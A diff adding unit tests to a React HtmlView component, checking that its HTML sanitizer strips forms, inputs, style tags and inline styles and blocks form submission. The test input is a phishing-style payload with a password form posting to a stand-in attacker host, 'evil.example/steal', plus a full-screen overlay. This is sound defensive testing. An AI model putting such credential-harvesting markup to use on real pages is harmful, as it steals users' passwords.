@@ -19,6 +19,32 @@ describe('HtmlView', () => {
     expect(container.querySelector('img')).not.toHaveAttribute('onerror');
   });
 
+  it('drops forms, their fields and inline styles, keeping the text around them', () => {
+    const { container } = render(
+      <HtmlView
+        html={
+          '<div style="position:fixed;inset:0;z-index:9999">Offer</div>' +
+          '<form action="https://evil.example/steal" method="post"><p>Sign in again</p>' +
+          '<input name="password" type="password"><button type="submit">Send</button></form>' +
+          '<style>body{display:none}</style><p>Terms</p>'
+        }
+      />,
+    );
+    expect(screen.getByText('Offer')).not.toHaveAttribute('style');
+    expect(screen.getByText('Terms')).toBeInTheDocument();
+    expect(container.querySelector('form, input, button, style, [style]')).toBeNull();
+    expect(container.innerHTML).not.toContain('evil.example');
+  });
+
+  it('stops a submit that reaches it', () => {
+    render(<HtmlView html="<p>text</p>" />);
+    const form = document.createElement('form');
+    screen.getByText('text').append(form);
+    const event = new Event('submit', { bubbles: true, cancelable: true });
+    form.dispatchEvent(event);
+    expect(event.defaultPrevented).toBe(true);
+  });
+
   it.each([
     ['an https link', 'https://example.com/a?b=1', 'https://example.com/a?b=1'],
     ['a mail link', 'mailto:info@example.com', 'mailto:info@example.com'],
